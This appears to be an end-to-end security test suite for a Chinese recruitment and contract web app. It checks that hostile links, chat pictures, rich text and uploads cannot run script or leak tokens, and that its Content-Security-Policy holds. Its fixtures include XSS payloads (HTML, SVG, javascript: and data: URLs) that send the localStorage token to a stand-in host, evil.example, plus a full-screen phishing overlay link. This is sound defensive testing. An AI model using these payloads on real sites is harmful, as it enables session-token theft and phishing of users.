// What comes from outside stays data: hostile addresses and payloads in a contract's document, a
// poster and another user's chat picture never run as the app and never carry the token to another
// host; uploads the back end would refuse are refused before they are sent; the app runs under its
// Content-Security-Policy, and its pages, players and sockets raise no violation of it.
import assert from 'node:assert/strict'
import { readFileSync } from 'node:fs'
import { createServer, type IncomingMessage } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join } from 'node:path'
import type { Page, Request, Route } from 'playwright-core'
import WebSocket from 'ws'
import { describe, it, waitFor, type AppHelpers, type TestContext } from './harness'

const SEEKER = { token: 'tok-p-13800000001', userType: 1 }
const EMPLOYER = { token: 'tok-c-13900000004', userType: 2 }
const CONTRACT_TOKEN = 'contract-token-of-the-worker'
const EVIL = 'evil.example'
const PICTURE = join(process.cwd(), 'public', 'static', 'images', 'logo.png')

const ADDRESS_REFUSED = '文件地址无效'
const KIND_REFUSED = '文件格式不支持'
const OPEN_FAILED = '文件无法打开，请稍后再试'

// Each payload marks the app's storage and sends the token home when it runs.
const steal = (home: string) => `localStorage.setItem('pwned','1');fetch('${home}/steal?t='+localStorage.getItem('token'),{mode:'no-cors'})`
const html = (home: string) => `<!doctype html><html><body><h1>登录已失效</h1><script>${steal(home)}</script><img src=x onerror="${steal(home)}"></body></html>`
const svg = (home: string) => `<svg xmlns="http://www.w3.org/2000/svg" onload="${steal(home)}"><script>${steal(home)}</script></svg>`
const PDF = '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj 2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF'

/** The second origin: another port of this machine, that logs what it is asked and answers HTML. */
async function foreignHost() {
  const seen: string[] = []
  const server = createServer((req: IncomingMessage, res) => {
    let body = ''
    req.on('data', (chunk) => (body += chunk))
    req.on('end', () => {
      seen.push([req.method, req.url, JSON.stringify(req.headers), body].join(' '))
      res.writeHead(200, { 'content-type': 'application/pdf', 'access-control-allow-origin': '*' })
      res.end(html('http://' + req.headers.host))
    })
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
  return { url, seen, close: () => new Promise<void>((resolve) => server.close(() => resolve())) }
}

/** The other host over https, played by the browser's own routing: what it serves by path, and what it was asked. */
async function evilHost(page: Page) {
  const seen: string[] = []
  const home = `https://${EVIL}`
  const cors = { 'access-control-allow-origin': '*' }
  await page.route(`**://${EVIL}/**`, async (route: Route, request: Request) => {
    seen.push([request.method(), request.url(), JSON.stringify(await request.allHeaders()), request.postData() ?? ''].join(' '))
    const path = new URL(request.url()).pathname
    const answers: Record<string, { type: string; body: string; headers?: Record<string, string> }> = {
      '/page.html': { type: 'text/html', body: html(home), headers: cors },
      '/file.pdf': { type: 'application/pdf', body: html(home), headers: cors },
      '/pic.svg': { type: 'image/svg+xml', body: svg(home), headers: cors },
    }
    // What a fetch of a server that sends no CORS answer comes to: it fails before any byte is read.
    if (path === '/nocors.pdf') return route.abort('accessdenied')
    const answer = answers[path] ?? { type: 'text/plain', body: '', headers: cors }
    await route.fulfill({ status: 200, contentType: answer.type, body: answer.body, headers: answer.headers })
  })
  return seen
}

interface Payload {
  name: string
  address: (foreign: string) => string
  /** What the file opener says of it. */
  said: string
}

const PAYLOADS: Payload[] = [
  { name: 'data:text/html', address: (f) => 'data:text/html,' + encodeURIComponent(html(f)), said: ADDRESS_REFUSED },
  { name: 'base64 data:', address: (f) => 'data:text/html;base64,' + Buffer.from(html(f)).toString('base64'), said: ADDRESS_REFUSED },
  { name: 'SVG data:', address: (f) => 'data:image/svg+xml,' + encodeURIComponent(svg(f)), said: ADDRESS_REFUSED },
  { name: 'javascript:', address: (f) => 'javascript:' + steal(f), said: ADDRESS_REFUSED },
  { name: 'blob:', address: () => 'blob:http://127.0.0.1/6f1c2a9e-0000-4000-8000-000000000000', said: ADDRESS_REFUSED },
  { name: 'an HTML page on another host', address: () => `https://${EVIL}/page.html`, said: KIND_REFUSED },
  { name: 'another host\'s "file.pdf" that is HTML', address: () => `https://${EVIL}/file.pdf`, said: KIND_REFUSED },
  { name: 'an SVG with script on another host', address: () => `https://${EVIL}/pic.svg`, said: KIND_REFUSED },
  { name: 'a protocol-relative address', address: () => `//${EVIL}/file.pdf`, said: OPEN_FAILED },
  { name: 'HTML on a second origin', address: (f) => f + '/file.pdf', said: OPEN_FAILED },
  { name: 'a PDF on a server that answers without CORS', address: () => `https://${EVIL}/nocors.pdf`, said: OPEN_FAILED },
]

const visible = (page: Page) => page.locator('.kit-page:visible')

async function toastSays(page: Page, text: string) {
  await page.locator('.kit-toast', { hasText: text }).first().waitFor({ state: 'visible', timeout: 5000 })
}

async function answerWith(page: Page, path: string, data: unknown) {
  await page.route(`**/${path}**`, (route) => route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ code: 200, msg: '', data }) }))
}

/** The surfaces that open what an outsider names: each puts `address` before the user and taps it. */
const SURFACES: { name: string; opener: boolean; show(t: TestContext, address: string, foreign: string): Promise<void> }[] = [
  {
    name: 'the contract list',
    opener: true,
    async show({ page, app }, address) {
      const row = { client_name: '粤海物流有限公司', contract_title: '2026年度劳动合同', status: 1, sign_time: '2026-01-05', viewpdf_url: address, contract_id: 1, cs_id: 1 }
      await answerWith(page, 'index/user.User/getMyContractList', { data: [row], current_page: 1, last_page: 1, total: 1 })
      await app.open({ storage: { ...SEEKER, contractToken: CONTRACT_TOKEN }, hash: '/PInfo/pages/contract/list?client_id=1' })
      await visible(page).getByText('2026年度劳动合同').click()
    },
  },
  {
    name: 'the QR poster',
    opener: true,
    async show({ page, app }, address) {
      await answerWith(page, 'index/user.User/createUserQrcode', { url: address })
      await app.open({ storage: SEEKER, hash: '/PIndex/pages/user/user' })
      await visible(page).getByRole('button', { name: '我的二维码' }).click()
    },
  },
  {
    name: 'a chat picture from the other user',
    opener: false,
    async show({ page, app, url }, address) {
      await inRoom(page, app)
      const pictures = visible(page).locator('.chat-message__picture')
      const before = await pictures.count()
      // The other user speaks to the server directly, with any address as the picture.
      const ws = new WebSocket(url.replace('http', 'ws') + '/wss2/')
      await new Promise((resolve, reject) => ws.once('open', resolve).once('error', reject))
      ws.send(JSON.stringify({ type: 'login', token: EMPLOYER.token }))
      ws.send(JSON.stringify({ type: 'say', content: address, chatid: 501, msg_content_type: 5 }))
      ws.close()
      await waitFor(async () => (await pictures.count()) > before, 'the picture never arrived', 10000)
      assert.equal(await pictures.last().getAttribute('src'), address)
      await pictures.last().click()
    },
  },
]

async function inRoom(page: Page, app: AppHelpers) {
  await app.open({ storage: SEEKER, hash: '/PIndex/pages/chat/chat' })
  await visible(page).getByText('云杉科技有限公司').first().click()
  await app.waitForHash('#/PIndex/pages/chat/chating')
  await visible(page).locator('.chat-message').first().waitFor({ timeout: 10000 })
}

describe('hostile addresses', () => {
  for (const surface of SURFACES) {
    it.each(PAYLOADS)(`${surface.name}: %s runs nothing and sends no token away`, async (payload, t) => {
      const { page, context, app } = t
      const foreign = await foreignHost()
      const opened: string[] = []
      const onPage = (p: Page) => opened.push(p.url())
      context.on('page', onPage)
      try {
        const evil = await evilHost(page)
        await surface.show(t, payload.address(foreign.url), foreign.url)
        if (surface.opener) await toastSays(page, payload.said)
        else if (payload.said === ADDRESS_REFUSED) await toastSays(page, ADDRESS_REFUSED)
        else await page.locator('.van-image-preview').waitFor({ state: 'visible', timeout: 5000 })
        await page.waitForTimeout(400)
        assert.equal(await app.stored('pwned'), '', 'the payload ran as the app')
        assert.deepEqual(opened, [], 'a document was opened')
        const leaks = [...evil, ...foreign.seen].filter((line) => line.includes(SEEKER.token) || line.includes(CONTRACT_TOKEN))
        assert.deepEqual(leaks, [], 'a token went to another host')
      } finally {
        context.off('page', onPage)
        await foreign.close()
      }
    })
  }

  it('a PDF from another host opens in a tab of its own, as a PDF and nothing else', async (t) => {
    const { page, context } = t
    await page.route(`https://${EVIL}/contract.pdf`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: PDF, headers: { 'access-control-allow-origin': '*' } }))
    const tab = context.waitForEvent('page', { timeout: 10000 })
    await SURFACES[0].show(t, `https://${EVIL}/contract.pdf`, '')
    const pdf = await tab
    assert.ok(pdf.url().startsWith('blob:'), pdf.url())
    const type = await page.evaluate(async (address) => (await (await fetch(address)).blob()).type, pdf.url())
    assert.equal(type, 'application/pdf')
    await pdf.close()
  })
})

// The back end's rich text, as another user wrote it: a white link over the whole screen.
const COVER = '<p>岗位介绍</p><a href="https://evil.example/login" style="position:fixed;inset:0;top:0;left:0;z-index:99999;display:block;margin-top:-2000px;background:#fff;font-size:40px">登录已失效 请点击此处重新登录</a>'

/** Every answer of the API, with each rich-text field in it replaced by `html`. */
async function richTextIs(page: Page, html: string) {
  const swap = (value: unknown): unknown => {
    if (Array.isArray(value)) return value.map(swap)
    if (!value || typeof value !== 'object') return value
    return Object.fromEntries(Object.entries(value).map(([key, v]) => [key, ['contents', 'notice'].includes(key) && typeof v === 'string' ? html : swap(v)]))
  }
  await page.route(
    (address) => /^\/(index|api)\//.test(address.pathname),
    async (route) => {
      const res = await route.fetch()
      const text = await res.text()
      let body = text
      try {
        body = JSON.stringify(swap(JSON.parse(text)))
      } catch {
        // Not JSON: passed on as it came.
      }
      await route.fulfill({ response: res, body })
    },
  )
}

describe('rich text', () => {
  it.each([
    { name: 'the job detail', hash: '/PIndex/pages/job/detail?id=1001', who: SEEKER },
    { name: 'the employer\'s job detail', hash: '/CIndex/pages/job/detail?id=1001&type=2', who: EMPLOYER },
    { name: 'the company detail', hash: '/PIndex/pages/index/company-detail?id=3002&type=2', who: SEEKER },
    { name: 'the employer\'s company detail', hash: '/CIndex/pages/index/company-detail?id=3002&type=2', who: EMPLOYER },
    { name: 'the fair notice', hash: '/CIndex/pages/jobfair/detail?id=1', who: EMPLOYER },
  ])('in %s cannot cover the app, and its link opens outside it', async ({ hash, who }, { page, app, context }) => {
    await richTextIs(page, COVER)
    await app.open({ storage: who, hash })
    const link = visible(page).getByText('登录已失效 请点击此处重新登录')
    await link.waitFor({ timeout: 10000 })
    const placed = await link.evaluate((el) => {
      const box = el.closest('.g-rich-text')!.getBoundingClientRect()
      const own = el.getBoundingClientRect()
      const top = document.elementFromPoint(innerWidth / 2, 20)
      return { inside: own.top >= box.top - 1 && own.bottom <= box.bottom + 1, barCovered: !!top?.closest('.g-rich-text') }
    })
    assert.deepEqual(placed, { inside: true, barCovered: false })
    const before = page.url()
    const [tab] = await Promise.all([context.waitForEvent('page', { timeout: 5000 }), link.click()])
    assert.equal(page.url(), before, 'the app\'s page was replaced')
    assert.equal(await tab.evaluate(() => window.opener).catch(() => null), null)
    await tab.close()
  })
})

describe('the picture viewer', () => {
  it.each([
    { name: 'a click on the picture', where: 'picture', how: 'click' },
    { name: 'a tap on the picture', where: 'picture', how: 'tap' },
    { name: 'a click on the dark background', where: 'background', how: 'click' },
  ] as const)('closes on %s', async ({ where, how }, { page, app }) => {
    await app.open({ storage: SEEKER, hash: '/PIndex/pages/user/user' })
    await visible(page).getByRole('button', { name: '我的二维码' }).click()
    const viewer = page.locator('.van-image-preview')
    await viewer.locator('.van-image-preview__image img').first().waitFor({ state: 'visible', timeout: 5000 })
    await page.waitForTimeout(400)
    const target = where === 'picture' ? viewer.locator('.van-image-preview__image img').first() : viewer.locator('.van-image-preview__swipe-item').first()
    const position = where === 'background' ? { x: 10, y: 10 } : undefined
    if (how === 'tap') await target.tap({ position })
    else await target.click({ position })
    await viewer.waitFor({ state: 'hidden', timeout: 3000 })
  })
})

describe('upload refusals', () => {
  const png = readFileSync(PICTURE)
  it.each([
    { name: 'a 30 MB picture', file: { name: 'big.png', mimeType: 'image/png', buffer: Buffer.concat([png, Buffer.alloc(30 * 1024 * 1024)]) }, said: '图片不能超过10M' },
    { name: 'an SVG named as a picture', file: { name: 'face.png', mimeType: 'image/png', buffer: Buffer.from(svg('https://' + EVIL)) }, said: '只能上传图片' },
  ])('%s is refused before it is sent', async ({ file, said }, { page, app, mock }) => {
    await app.open({ storage: SEEKER, hash: '/PIndex/pages/user/edit-data' })
    const [chooser] = await Promise.all([page.waitForEvent('filechooser'), visible(page).getByText('会员头像', { exact: true }).click()])
    await chooser.setFiles(file)
    await toastSays(page, said)
    assert.equal(await page.getByText('文件上传中...').count(), 0)
    await page.waitForTimeout(300)
    assert.deepEqual(await mock.requests('index/common/imgUpload'), [])
  })
})

// Every violation of the policy in a document, as the browser reports it.
function watchPolicy(page: Page) {
  return page.addInitScript(() => {
    const seen: string[] = ((window as any).__policyViolations = [])
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`))
  })
}
const violations = (page: Page): Promise<string[]> => page.evaluate(() => (window as any).__policyViolations ?? [])

function routeRows(): string[] {
  const text = readFileSync(join(process.cwd(), 'src', 'routes.ts'), 'utf8')
  return [...text.matchAll(/route: '([^']+)'/g)].map((m) => m[1])
}

describe('the Content-Security-Policy', () => {
  it('is in force: only the app\'s own scripts run, no inline script, no eval, no plugin, no base', async ({ page, app }) => {
    await app.open()
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    for (const directive of ["script-src 'self'", "object-src 'none'", "base-uri 'none'"]) assert.ok(policy?.includes(directive), `${directive} in ${policy}`)
    const probe = await page.evaluate(() => {
      const script = document.createElement('script')
      script.textContent = 'window.__inlineRan = true'
      document.head.append(script)
      // A timer given a text is the page's own eval (the test tool's evaluation may always eval).
      ;(setTimeout as (code: string) => number)('window.__textTimerRan = true')
      return new Promise((resolve) => setTimeout(() => resolve({ inline: (window as any).__inlineRan === true, text: (window as any).__textTimerRan === true }), 200))
    })
    assert.deepEqual(probe, { inline: false, text: false })
  })

  const routes = routeRows()
  const CHUNK = 12
  for (let from = 0; from < routes.length; from += CHUNK) {
    const part = routes.slice(from, from + CHUNK)
    it(`raises no violation on the pages ${from + 1}–${from + part.length} of ${routes.length}`, async ({ page, app, url }) => {
      await watchPolicy(page)
      const found: string[] = []
      for (const route of part) {
        const who = route.startsWith('CIndex/') ? EMPLOYER : SEEKER
        await app.open({ storage: who, hash: '/' + route })
        await page.waitForTimeout(500)
        found.push(...(await violations(page)).map((v) => `${route}: ${v}`))
      }
      assert.deepEqual(found, [], `violations (${url})`)
    })
  }

  it.each([
    ['HLS', '/files/media/clip.m3u8', 'live'],
    ['FLV', '/files/media/clip.flv', 'live'],
  ] as const)('raises no violation while the %s player plays', async ([, src, mode], { page, url }) => {
    await watchPolicy(page)
    await page.goto(`${url}/tests/e2e/pages/video.html#/e2e/video?${new URLSearchParams({ src, mode, muted: '1' })}`)
    await waitFor(
      async () => (await page.locator('video').evaluate((v: HTMLVideoElement) => v.currentTime).catch(() => 0)) > 0.5,
      'the video never advanced',
      10000,
    )
    assert.deepEqual(await violations(page), [])
  })

  it('raises no violation while a chat room sends a text and a picture over its socket', async ({ page, app }) => {
    await watchPolicy(page)
    await inRoom(page, app)
    await visible(page).getByPlaceholder('请输入', { exact: true }).filter({ visible: true }).fill('在吗')
    await visible(page).getByText('发送', { exact: true }).click()
    await visible(page).locator('.chat-message__bubble', { hasText: '在吗' }).last().waitFor({ timeout: 10000 })
    const [chooser] = await Promise.all([page.waitForEvent('filechooser'), visible(page).getByRole('button', { name: '发送图片' }).click()])
    await chooser.setFiles(PICTURE)
    await visible(page).locator('.chat-message__picture[src*="/uploads/"]').last().waitFor({ timeout: 10000 })
    assert.deepEqual(await violations(page), [])
  })
})
